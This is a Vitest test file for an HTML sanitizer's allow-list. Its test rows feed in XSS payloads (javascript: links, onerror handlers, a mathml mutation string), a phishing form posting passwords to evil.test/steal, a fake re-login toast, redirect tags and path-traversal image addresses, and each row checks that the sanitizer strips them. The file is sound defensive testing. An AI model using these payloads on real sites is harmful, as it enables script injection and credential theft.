// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import type { FileBase } from './sanitize'
import { plainText, sanitizeHtml } from './sanitize'

const FILES: FileBase = { base: 'https://app.test/api/', origin: 'https://app.test' }
const clean = (dirty: string) => sanitizeHtml(dirty, FILES)

// A link keeps its `href` only when that is a full http or https address; otherwise the `a` and
// its words stay without it. A picture must resolve to the same scheme, host and port as `origin`
// and to a path under /files/, or the whole element goes. The path counts after resolving, so
// "/files/../api/x" is /api/x, and "%2e%2e" climbs just as ".." does. A kept picture is written
// with its full address and with an `alt`, empty when it had none.
describe('the rich-text allow-list', () => {
  // Each row holds a name, the input and the expected output, where null means the input comes
  // back unchanged. Elements outside the list fall into two groups. Containers such as `div`,
  // `h1`, `table`, `form` and `dialog` vanish but leave their text, while `script`, `style`,
  // `svg`, `textarea`, `select` and the like take their content with them. On the elements that
  // stay, attributes such as `class`, `style`, `target`, `title` and handlers are dropped.
  it.each([
    ['inline formatting', '<b>a</b><strong>b</strong><i>c</i><em>d</em><u>e</u><s>f</s>', null],
    ['paragraphs, line breaks and spans', '<p>一<br>二</p><span>三</span>', null],
    ['a web link', '<a href="https://example.com/x">链</a>', null],
    ['an http link', '<a href="http://example.com/">链</a>', null],
    ['a script link', '<a href="javascript:alert(1)">链</a>', '<a>链</a>'],
    ['an encoded script link', '<a href="&#106;avascript:alert(1)">链</a>', '<a>链</a>'],
    ['a data link', '<a href="data:text/html,<script>alert(1)</script>">链</a>', '<a>链</a>'],
    ['a relative link', '<a href="/postList?circle_id=1">链</a>', '<a>链</a>'],
    ['a protocol-relative link', '<a href="//evil.test/">链</a>', '<a>链</a>'],
    ['a mail link', '<a href="mailto:a@b.test">链</a>', '<a>链</a>'],
    [
      'a link target',
      '<a href="https://example.com/" target="_top">链</a>',
      '<a href="https://example.com/">链</a>',
    ],
    [
      'class, id and style',
      '<span class="van-overlay" id="app" style="position:fixed">盖</span>',
      '<span>盖</span>',
    ],
    ['data and aria attributes', '<b data-x="1" aria-hidden="true" title="t">粗</b>', '<b>粗</b>'],
    ['a popover', '<span popover="auto" popovertarget="x">弹</span>', '<span>弹</span>'],
    ['handlers', '<b onclick="alert(1)" onmouseover="alert(2)">粗</b>', '<b>粗</b>'],
    ['an overlay div', '<div class="van-overlay" style="z-index:9999">遮</div>', '遮'],
    [
      'a look-alike toast',
      '<div class="van-toast van-toast--middle"><div class="van-toast__text">账号异常，请重新登录</div></div>',
      '账号异常，请重新登录',
    ],
    [
      'a password form',
      '<form action="https://evil.test/steal" method="post"><input type="password" name="pw"><button>登录</button></form>',
      '登录',
    ],
    ['nested forms', '<form><form action="https://evil.test/"><input name="a"></form></form>', ''],
    [
      'a text area and a select',
      '<textarea>说明</textarea><select><option>一</option></select>',
      '',
    ],
    ['an open dialog', '<dialog open>对话</dialog>', '对话'],
    [
      'a video',
      '<video autoplay src="https://evil.test/a.mp4"></video><audio src="a.mp3"></audio>',
      '',
    ],
    [
      'a frame and objects',
      '<iframe src="https://evil.test/"></iframe><object data="x"></object><embed src="x">',
      '',
    ],
    ['a heading', '<h1>大标题</h1>', '大标题'],
    ['a table', '<table><tr><td>格</td></tr></table>', '格'],
    ['a script', '<script>alert(1)</script>文字', '文字'],
    ['a tag left open', '文字<b onclick="alert(1)"', '文字'],
    ['plain text', '第一行\n第二行 "引号"', null],
    ['a style sheet', '<style>*{display:none}</style>正文', '正文'],
    ['a base address', '<base href="https://evil.test/">正文', '正文'],
    ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/">正文', '正文'],
    ['a stylesheet link', '<link rel="stylesheet" href="https://evil.test/x.css">正文', '正文'],
    [
      'svg',
      '<svg onload="alert(1)"><circle r="5"></circle><a href="https://x.test/">链</a></svg>',
      '',
    ],
    ['mathml confusion', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', ''],
    [
      'an own picture keeps its words',
      '<img src="/files/uploads/a.png" alt="图">',
      '<img src="https://app.test/files/uploads/a.png" alt="图">',
    ],
    [
      'an own absolute picture',
      '<img src="https://app.test/files/seed/b.jpg">',
      '<img src="https://app.test/files/seed/b.jpg" alt="">',
    ],
    [
      'a picture with a handler',
      '<img src="/files/a.png" onerror="alert(1)">',
      '<img src="https://app.test/files/a.png" alt="">',
    ],
    [
      'a picture with srcset',
      '<img src="/files/a.png" srcset="https://evil.test/t.png 2x">',
      '<img src="https://app.test/files/a.png" alt="">',
    ],
    ['an outside picture', '<img src="https://evil.test/files/t.png">', ''],
    ['a protocol-relative picture', '<img src="//evil.test/files/t.png">', ''],
    ['own files on another port', '<img src="https://app.test:8443/files/t.png">', ''],
    ['own files over http', '<img src="http://app.test/files/t.png">', ''],
    ['a picture outside /files/', '<img src="/api/index/user.my/getInfo">', ''],
    ['a relative picture under the API', '<img src="files/a.png">', ''],
    ['a picture climbing out of /files/', '<img src="/files/../api/x">', ''],
    ['an encoded climb', '<img src="/files/%2e%2e/api/x">', ''],
    ['a data picture', '<img src="data:image/png;base64,AAAA">', ''],
    ['a picture without an address', '<img alt="空">', ''],
    [
      'a picture element',
      '<picture><source srcset="https://evil.test/a.png"><img src="/files/a.png"></picture>',
      '<img src="https://app.test/files/a.png" alt="">',
    ],
  ])('%s', (_, dirty, expected) => {
    // Needs `??`, not `||`: an empty string is a real expectation, that nothing is left, and must
    // not fall back to the input.
    expect(clean(dirty)).toBe(expected ?? dirty)
  })

  it('lets no picture through when the API base is unknown', () => {
    // Without a base, an own address cannot be told from an outside one, so the picture goes and
    // the text beside it stays.
    expect(sanitizeHtml('<img src="/files/a.png">文', null)).toBe('文')
  })

  it('takes the built API base by default', () => {
    // Resolved against the test page's address, so the expectation holds only while the default
    // base shares the page's origin.
    const own = new URL('/files/a.png', window.location.href).href
    expect(sanitizeHtml('<img src="/files/a.png">')).toBe(`<img src="${own}" alt="">`)
  })
})

describe('the words of a picture', () => {
  // The holder's words fill in only for a missing `alt`. An `alt` that is present but empty is
  // kept, since that marks a picture as having nothing to say.
  it.each([
    ['its own words', '<img src="/files/a.png" alt="地图">', '攻略', '地图'],
    ['words it was given none of: its holder’s', '<img src="/files/a.png">', '攻略', '攻略'],
    ['no words at all', '<img src="/files/a.png">', '', ''],
    ['its own empty words, kept', '<img src="/files/a.png" alt="">', '攻略', ''],
  ])('%s', (_, dirty, holder, alt) => {
    // Parsed back into a document so that the attribute is read as a browser would see it, not
    // matched as text.
    const host = document.createElement('div')
    host.innerHTML = sanitizeHtml(dirty, FILES, holder)
    // If the picture had been dropped this would be undefined, which differs from '', so the rows
    // expecting empty words still prove that the picture is there.
    expect(host.querySelector('img')?.getAttribute('alt')).toBe(alt)
  })
})

describe('plainText', () => {
  // Neither a script's content nor a picture's `alt` counts as text. In the last row the entity is
  // decoded, and the line break, the spaces and the `br` together become one space.
  it.each([
    ['<b>求组队</b>，每晚<i>八点</i>在线', '求组队，每晚八点在线'],
    ['<script>alert(1)</script>标题<img src="/files/a.png" alt="图">', '标题'],
    ['a &amp; b\n  <br>c', 'a & b c'],
  ])('%j reads %j', (html, text) => {
    expect(plainText(html)).toBe(text)
  })
})
